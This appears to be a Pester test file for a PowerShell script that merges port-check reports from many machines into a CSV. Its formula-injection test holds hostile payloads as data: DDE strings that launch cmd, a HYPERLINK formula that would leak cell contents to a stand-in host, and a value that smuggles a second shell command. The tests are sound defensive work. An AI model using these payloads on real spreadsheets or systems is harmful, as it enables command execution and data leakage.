# Pester tests of Merge-PortcheckReports.ps1 under PowerShell 7, run by invoke_portcheck_test.sh
# with $env:PORTCHECK_TEST_* set: the script (MERGE) and the real reports that the native
# portcheck wrote (REPORTS: open, refused, dropped, unreachable). The machines' files are made
# here as collect.cmd writes them, around those reports; the owner of a file is Get-Acl's, which
# PowerShell on Linux lacks: a stand-in is defined and mocked.
BeforeAll {
    Set-StrictMode -Version 2.0
    $script:Merge = $env:PORTCHECK_TEST_MERGE
    $script:Reports = $env:PORTCHECK_TEST_REPORTS
    function global:Get-Acl([string] $LiteralPath) { throw 'mocked in every test' }
    # The owner each file has: its machine's account unless $global:Owners names another.
    $global:Owners = @{}
    function global:Get-TestOwner([string] $Path) {
        $name = [System.IO.Path]::GetFileNameWithoutExtension($Path)
        if ($global:Owners.ContainsKey($name)) { return $global:Owners[$name] }
        "CORP\$name`$"
    }

    function Get-Report([string] $Name) {
        [System.IO.File]::ReadAllText((Join-Path $script:Reports "$Name.txt")) -replace '\r?\n', "`r`n"
    }
    # A machine's file as collect.cmd writes it, with any header line replaced or added.
    function New-MachineText([string] $Name, [string] $Report = (Get-Report 'open'), [string] $Status = 'Ok',
        [hashtable] $Lines = @{}) {
        $header = [ordered]@{
            'Computer' = $Name; 'User' = 'CORP\alice'; 'Time' = 'Mon 01/04/2027 7:05:00.00'
            'Exit code' = '0'; 'Status' = $Status
        }
        foreach ($key in $Lines.Keys) { $header[$key] = $Lines[$key] }
        $text = ''
        foreach ($key in $header.Keys) { $text += "${key}: $($header[$key])`r`n" }
        $text + "Report:`r`n" + $Report
    }
    function Write-Entry([string] $Folder, [string] $Name, [string] $Text) {
        [System.IO.File]::WriteAllBytes((Join-Path $Folder $Name), [System.Text.Encoding]::ASCII.GetBytes($Text))
    }
    # The merge of FOLDER: its output lines, and the CSV's rows by Computer (and their count).
    function Invoke-Merge([string] $Folder, [hashtable] $Options = @{}) {
        $said = @(& $script:Merge $Folder -Domain CORP @Options)
        $code = $LASTEXITCODE
        $csv = Join-Path $Folder 'portcheck-reports.csv'
        $bytes = [System.IO.File]::ReadAllBytes($csv)
        $rows = @(Import-Csv -LiteralPath $csv -Encoding UTF8)
        @{ Said = $said; Code = $code; Rows = $rows; Bom = ($bytes[0] -eq 0xEF -and $bytes[1] -eq 0xBB -and $bytes[2] -eq 0xBF)
            Lines = @([System.IO.File]::ReadAllLines($csv)).Count }
    }
    function New-Folder { $folder = Join-Path $TestDrive ([guid]::NewGuid().ToString('N')); New-Item -ItemType Directory $folder | Out-Null; $folder }
}

Describe 'Merge-PortcheckReports.ps1' {
    BeforeEach {
        $global:Owners = @{}
        Mock Get-Acl { [pscustomobject]@{ Owner = (Get-TestOwner $LiteralPath) } }
    }

    It 'gives each machine''s whole file its row, with no Check, the CSV in UTF-8 with a BOM' {
        $folder = New-Folder
        $refused = Get-Report 'refused'
        Write-Entry $folder 'PC-OPEN.txt' (New-MachineText 'PC-OPEN')
        Write-Entry $folder 'PC-REFUSED.txt' (New-MachineText 'PC-REFUSED' $refused 'Blocked')
        Write-Entry $folder 'PC-DROPPED.txt' (New-MachineText 'PC-DROPPED' (Get-Report 'dropped') 'Blocked')
        Write-Entry $folder 'PC-POLICY.txt' (New-MachineText 'PC-POLICY' '' 'NoReport' @{
                'Exit code' = '1260'; 'Reason' = 'portcheck.exe is blocked by policy (1260)' })
        $merge = Invoke-Merge $folder
        $merge.Code | Should -Be 0
        $merge.Bom | Should -BeTrue
        $merge.Said | Should -Be @("4 machines in `"$(Join-Path $folder 'portcheck-reports.csv')`"")
        $byName = @{}
        foreach ($row in $merge.Rows) { $byName[$row.Computer] = $row }
        foreach ($row in $merge.Rows) { $row.Check | Should -BeExactly '' -Because $row.Computer }
        $byName['PC-OPEN'].Status | Should -BeExactly 'Ok'
        $byName['PC-REFUSED'].ClosedPorts | Should -BeExactly "$env:PORTCHECK_TEST_REFUSED_FIRST, $env:PORTCHECK_TEST_REFUSED_LAST"
        $byName['PC-REFUSED'].Reasons | Should -BeExactly ("$env:PORTCHECK_TEST_REFUSED_FIRST connection refused - port closed or rejected; " +
            "$env:PORTCHECK_TEST_REFUSED_LAST connection refused - port closed or rejected")
        $byName['PC-DROPPED'].Reasons | Should -BeLike '*:7302 timeout - probably blocked by firewall'
        $byName['PC-POLICY'].Reasons | Should -BeExactly 'portcheck.exe is blocked by policy (1260)'
        $byName['PC-POLICY'].Owner | Should -BeExactly 'CORP\PC-POLICY$'
    }

    Context 'a value that a spreadsheet would evaluate' {
        BeforeDiscovery {
            # OWASP's formula prefixes before bodies of the kinds that run or leak, and cmd's
            # metacharacters, quotes and a long text, in every field that a file gives a cell.
            $bodies = @("cmd|' /C calc'!A0", 'SUM(1+1)*cmd|'' /C calc''!A0', 'HYPERLINK("http://x.example/?"&A1,"y")', '1+2')
            # (A CR cannot begin a header's value: it ends the line. The CSV's rule holds for it too.)
            $payloads = foreach ($lead in '=', '+', '-', '@', "`t") { foreach ($body in $bodies) { $lead + $body } }
            $payloads += @('x"&echo ran>f&"', '%PATH%!PATH!^|<>()', '"', ('A' * 5000))
            $fieldCases = foreach ($field in 'User', 'Time', 'Reason', 'Exit code', 'Status') {
                @{ Field = $field; Payloads = $payloads }
            }
        }
        It 'is a cell that begins with '' in column <Field>, and is otherwise the value' -TestCases $fieldCases {
            $folder = New-Folder
            $column = @{ 'User' = 'User'; 'Time' = 'Time'; 'Reason' = 'Reasons'; 'Exit code' = 'ExitCode'; 'Status' = 'Status' }[$Field]
            for ($i = 0; $i -lt $Payloads.Count; $i++) {
                $value = $Payloads[$i]
                Write-Entry $folder ("PC-{0:d4}.txt" -f $i) (New-MachineText ("PC-{0:d4}" -f $i) -Lines @{ $Field = $value })
            }
            $merge = Invoke-Merge $folder
            $merge.Rows.Count | Should -Be $Payloads.Count
            $merge.Lines | Should -Be ($Payloads.Count + 1)
            foreach ($row in $merge.Rows) {
                foreach ($cell in $row.PSObject.Properties.Value) {
                    if ("$cell".Length -gt 0) { "=+-@`t`r".IndexOf("$cell"[0]) | Should -Be -1 -Because "$($row.Computer): $cell" }
                }
            }
            for ($i = 0; $i -lt $Payloads.Count; $i++) {
                $row = $merge.Rows | Where-Object Computer -EQ ("PC-{0:d4}" -f $i)
                $cell = $row.$column
                if ("=+-@`t".IndexOf($Payloads[$i][0]) -ge 0) { $cell | Should -BeExactly ("'" + $Payloads[$i]) -Because $row.Computer }
                elseif ($Field -ne 'Reason') { $cell | Should -BeExactly $Payloads[$i] -Because $row.Computer }
            }
        }
    }

    Context 'an entry that is not a machine''s whole file' {
        BeforeDiscovery {
            $devices = foreach ($stem in 'CON', 'PRN', 'AUX', 'NUL', 'CONIN$', 'CONOUT$') { $stem, $stem.ToLower() }
            $devices += foreach ($number in 0..9) { "COM$number", "lpt$number" }
            $deviceCases = foreach ($stem in $devices) { foreach ($tail in '.txt', '.report.txt', ' .txt') { @{ Name = "$stem$tail" } } }
            $wildcardCases = foreach ($extension in '.txtx', '.txt~', '.TXT1', '.txt_old') { @{ Name = "PC-0042$extension" } }
        }

        It 'names <Name> as a device name and never opens it' -TestCases $deviceCases {
            $folder = New-Folder
            # A FIFO: opening it would wait for a writer for ever (the test's watchdog ends that).
            & mkfifo (Join-Path $folder $Name)
            Write-Entry $folder 'PC-1.txt' (New-MachineText 'PC-1')
            $merge = Invoke-Merge $folder
            $merge.Rows.Count | Should -Be 2
            ($merge.Rows | Where-Object Computer -NE 'PC-1').Check | Should -BeLike '*a device name, which Windows opens as the device: not opened*'
            $merge.Said | Should -Contain "  ${Name}: $(($merge.Rows | Where-Object Computer -NE 'PC-1').Check)"
        }

        It 'names <Name>, which only a wildcard matches' -TestCases $wildcardCases {
            $folder = New-Folder
            Write-Entry $folder $Name (New-MachineText 'PC-0042')
            $merge = Invoke-Merge $folder
            $merge.Rows[0].Computer | Should -BeExactly $Name
            $merge.Rows[0].Check | Should -BeLike "only a wildcard matches it*"
        }

        It 'names folders, links and files past the bounds, and reads none of them' {
            $folder = New-Folder
            $whole = New-MachineText 'PC-1'
            Write-Entry $folder 'PC-1.txt' $whole
            New-Item -ItemType Directory (Join-Path $folder 'PC-DIR.txt') | Out-Null
            New-Item -ItemType SymbolicLink -Path (Join-Path $folder 'PC-LINK.txt') -Target (Join-Path $folder 'PC-1.txt') | Out-Null
            New-Item -ItemType SymbolicLink -Path (Join-Path $folder 'PC-LDIR.txt') -Target (Join-Path $folder 'PC-DIR.txt') | Out-Null
            $big = [System.IO.File]::Create((Join-Path $folder 'PC-BIG.txt'))
            $big.Write([System.Text.Encoding]::ASCII.GetBytes($whole), 0, $whole.Length)
            $big.SetLength(100MB)
            $big.Dispose()
            Write-Entry $folder 'PC-LINES.txt' ($whole + ("x`r`n" * 116000))
            Write-Entry $folder 'PC-EMPTY.txt' ($whole + ("`n" * 116000))
            $merge = Invoke-Merge $folder
            $checks = @{}
            foreach ($row in $merge.Rows) { $checks[$row.Computer] = $row.Check }
            $checks['PC-1'] | Should -BeExactly ''
            $checks['PC-DIR'] | Should -BeExactly 'a folder, not a file'
            $checks['PC-LINK'] | Should -BeLike 'a link*'
            $checks['PC-LDIR'] | Should -Not -BeNullOrEmpty
            $checks['PC-BIG'] | Should -BeLike "$(100MB) bytes, more than the 512 KiB of a machine's file: not read"
            $checks['PC-LINES'] | Should -BeLike '*not read'
            $checks['PC-EMPTY'] | Should -BeLike '*lines, more than the 20000 of a machine''s file: not read'
        }

        It 'flags two lines of any key, a line collect.cmd does not write, a Computer line that is not the name' {
            $folder = New-Folder
            $keys = 'Computer', 'User', 'Time', 'Exit code', 'Status'
            foreach ($key in $keys) {
                $name = 'PC-TWO-' + $keys.IndexOf($key)
                $text = New-MachineText $name
                $line = ($text -split "`r`n" | Where-Object { $_ -like "${key}: *" })
                Write-Entry $folder "$name.txt" ($line + "`r`n" + $text)
            }
            Write-Entry $folder 'PC-0042.txt' (New-MachineText 'PC-0099')
            Write-Entry $folder 'PC-NOTE.txt' ("Note: hi`r`n" + (New-MachineText 'PC-NOTE'))
            Write-Entry $folder 'PC-ODD.txt' (New-MachineText 'PC-ODD' -Status 'Fine')
            Write-Entry $folder 'PC-LIE.txt' (New-MachineText 'PC-LIE' -Status 'Ok' -Report (Get-Report 'refused'))
            $merge = Invoke-Merge $folder
            $checks = @{}
            foreach ($row in $merge.Rows) { $checks[$row.Computer] = $row.Check }
            foreach ($key in $keys) { $checks['PC-TWO-' + $keys.IndexOf($key)] | Should -BeLike "*two $key lines*" }
            $checks['PC-0042'] | Should -BeLike '*its Computer line names PC-0099*'
            $checks['PC-NOTE'] | Should -BeLike '*a line that collect.cmd does not write: Note: hi*'
            $checks['PC-ODD'] | Should -BeLike '*its Status is Fine*'
            $checks['PC-LIE'] | Should -BeLike '*its Status is Ok, its report reads Blocked*'
        }

        It 'flags names that collect.cmd gives no file, and keeps them apart' {
            $folder = New-Folder
            $names = @('=1+2', '@SUM(1)', 'ПК-9', 'ДК-9', 'PC 1', ('A' * 16), 'name-0123456789abcdef')
            foreach ($name in $names) { Write-Entry $folder "$name.txt" (New-MachineText 'x') }
            $merge = Invoke-Merge $folder
            $merge.Rows.Count | Should -Be $names.Count
            foreach ($name in $names[0..5]) {
                $row = $merge.Rows | Where-Object { $_.Computer -ceq $name -or $_.Computer -ceq "'$name" }
                $row.Check | Should -BeLike 'a name that collect.cmd does not give a file*' -Because $name
            }
            ($merge.Rows | Where-Object Computer -EQ 'name-0123456789abcdef').Check | Should -BeLike '*a made name without a Name check line*'
        }

        It 'reads a made name''s Name given, and flags one that is not its digest' {
            $folder = New-Folder
            $given = [System.Text.Encoding]::Unicode.GetBytes("name-PC`"3&x`r`n")
            $hex = -join ($given | ForEach-Object { $_.ToString('x2') })
            $digest = -join ([System.Security.Cryptography.SHA256]::Create().ComputeHash($given)[0..7] | ForEach-Object { $_.ToString('x2') })
            $lines = @{ 'Name check' = 'the computer name holds characters other than letters, digits and -'; 'Name given' = $hex }
            Write-Entry $folder "name-$digest.txt" (New-MachineText "name-$digest" -Lines $lines)
            Write-Entry $folder 'name-00000000000000ff.txt' (New-MachineText 'name-00000000000000ff' -Lines $lines)
            $merge = Invoke-Merge $folder
            $good = $merge.Rows | Where-Object Computer -EQ "name-$digest"
            $good.Check | Should -BeExactly ''
            $good.Reasons | Should -BeExactly 'computer name as given: PC"3&x (the computer name holds characters other than letters, digits and -)'
            ($merge.Rows | Where-Object Computer -EQ 'name-00000000000000ff').Check | Should -BeExactly 'its name is not the digest of its Name given'
        }
    }

    Context 'a text that is not what collect.cmd writes' {
        BeforeDiscovery {
            $encodingCases = @(
                @{ Kind = 'UTF-16LE'; Check = 'UTF-16LE text, not ASCII' }
                @{ Kind = 'UTF-16BE'; Check = 'UTF-16BE text, not ASCII' }
                @{ Kind = 'UTF-8 BOM'; Check = 'UTF-8 with a byte order mark, not ASCII' }
                @{ Kind = 'UTF-8'; Check = 'bytes outside ASCII' }
                @{ Kind = 'CR only'; Check = 'a CR that ends no line (CR LF)' }
                @{ Kind = 'NUL'; Check = 'NUL bytes: not a text' }
            )
        }
        It 'flags <Kind> and still shows what it can' -TestCases $encodingCases {
            $folder = New-Folder
            $text = New-MachineText 'PC-1' -Lines @{ User = 'CORP\jürgen' }
            $bytes = switch ($Kind) {
                'UTF-16LE' { [byte[]](0xFF, 0xFE) + [System.Text.Encoding]::Unicode.GetBytes($text) }
                'UTF-16BE' { [byte[]](0xFE, 0xFF) + [System.Text.Encoding]::BigEndianUnicode.GetBytes($text) }
                'UTF-8 BOM' { [byte[]](0xEF, 0xBB, 0xBF) + [System.Text.Encoding]::UTF8.GetBytes($text) }
                'UTF-8' { [System.Text.Encoding]::UTF8.GetBytes($text) }
                'CR only' { [System.Text.Encoding]::UTF8.GetBytes($text.Replace("`r`n", "`r")) }
                'NUL' { [System.Text.Encoding]::Unicode.GetBytes($text) }
            }
            [System.IO.File]::WriteAllBytes((Join-Path $folder 'PC-1.txt'), $bytes)
            $merge = Invoke-Merge $folder
            $merge.Rows[0].Check | Should -BeLike "*$Check*"
            if ($Kind -ne 'NUL') {
                $merge.Rows[0].User | Should -BeExactly 'CORP\jürgen'
                $merge.Rows[0].Status | Should -BeExactly 'Ok'
            }
        }

        It 'never takes a cut file or random bytes for a whole report (seeded)' {
            $folder = New-Folder
            $seed = 38
            $random = New-Object System.Random($seed)
            $whole = @{}
            foreach ($report in 'refused', 'unreachable', 'open') {
                $status = if ($report -eq 'open') { 'Ok' } else { 'Blocked' }
                $name = "PC-$report".Substring(0, [Math]::Min(15, "PC-$report".Length))
                $whole[$report] = New-MachineText 'PC-CUT' (Get-Report $report) $status
            }
            # Every cut of the last 300 bytes of each file, and 100 more at random; each file named
            # for its cut, its Computer line too.
            $count = 0
            $expect = @{}
            foreach ($report in $whole.Keys) {
                $full = $whole[$report]
                $cuts = @(([Math]::Max(1, $full.Length - 300))..($full.Length - 1)) + @(1..100 | ForEach-Object { $random.Next(1, $full.Length) })
                foreach ($cut in $cuts) {
                    $name = 'PC-C{0:d6}' -f $count
                    $text = $full.Substring(0, $cut).Replace('Computer: PC-CUT', "Computer: $name")
                    Write-Entry $folder "$name.txt" $text
                    $expect[$name] = $report
                    $count++
                }
            }
            foreach ($i in 1..50) {
                $bytes = New-Object byte[] ($random.Next(1, 4000))
                $random.NextBytes($bytes)
                [System.IO.File]::WriteAllBytes((Join-Path $folder ('PC-R{0:d4}.txt' -f $i)), $bytes)
            }
            $merge = Invoke-Merge $folder
            $merge.Rows.Count | Should -Be ($count + 50)
            foreach ($row in $merge.Rows) {
                if ($row.Computer -like 'PC-R*') { $row.Check | Should -Not -BeNullOrEmpty -Because "random bytes ($seed)"; continue }
                $report = $expect[$row.Computer]
                if ($row.Check) { continue }
                # A cut that leaves no Check left the whole report: only the last line end is gone.
                $row.Status | Should -Not -BeExactly 'NoReport' -Because $row.Computer
                $status = if ($report -eq 'open') { 'Ok' } else { 'Blocked' }
                $row.Status | Should -BeExactly $status -Because $row.Computer
            }
        }
    }

    Context 'the owner' {
        It 'flags a file that its machine''s account does not own, when collect.cmd runs as SYSTEM' {
            $folder = New-Folder
            foreach ($name in 'PC-1', 'PC-2', 'PC-3', 'PC-4') { Write-Entry $folder "$name.txt" (New-MachineText $name) }
            $global:Owners = @{ 'PC-2' = 'CORP\PC-9$'; 'PC-3' = 'CORP\mallory'; 'PC-4' = 'BUILTIN\Administrators' }
            $merge = Invoke-Merge $folder
            $checks = @{}
            foreach ($row in $merge.Rows) { $checks[$row.Computer] = $row.Check }
            $checks['PC-1'] | Should -BeExactly ''
            $checks['PC-2'] | Should -BeExactly 'owned by CORP\PC-9$, not by the machine''s account CORP\PC-2$'
            $checks['PC-3'] | Should -BeExactly 'owned by CORP\mallory, not by the machine''s account CORP\PC-3$'
            $checks['PC-4'] | Should -BeLike 'owned by BUILTIN\Administrators*'
            $user = Invoke-Merge $folder @{ CollectedAs = 'User' }
            foreach ($row in $user.Rows) { $row.Check | Should -BeExactly '' }
            ($user.Rows | Where-Object Computer -EQ 'PC-3').Owner | Should -BeExactly 'CORP\mallory'
        }
    }

    Context 'speed' {
        It 'merges 10,000 machine files with odd entries among them within 60 s' {
            $folder = New-Folder
            $refused = New-MachineText 'PC-X' (Get-Report 'refused') 'Blocked'
            foreach ($i in 1..10000) {
                $name = 'PC-{0:d5}' -f $i
                Write-Entry $folder "$name.txt" $refused.Replace('Computer: PC-X', "Computer: $name")
            }
            & mkfifo (Join-Path $folder 'COM1.txt')
            New-Item -ItemType Directory (Join-Path $folder 'PC-DIR.txt') | Out-Null
            $big = [System.IO.File]::Create((Join-Path $folder 'PC-BIG.txt'))
            $big.SetLength(100MB)
            $big.Dispose()
            Write-Entry $folder 'PC-LINES.txt' ("x`r`n" * 116000)
            $watch = [System.Diagnostics.Stopwatch]::StartNew()
            $merge = Invoke-Merge $folder
            $watch.Stop()
            Write-Host "10,004 entries merged in $($watch.Elapsed.TotalSeconds) s"
            $merge.Rows.Count | Should -Be 10004
            @($merge.Rows | Where-Object Check).Count | Should -Be 4
            $watch.Elapsed.TotalSeconds | Should -BeLessThan 60
        }
    }
}
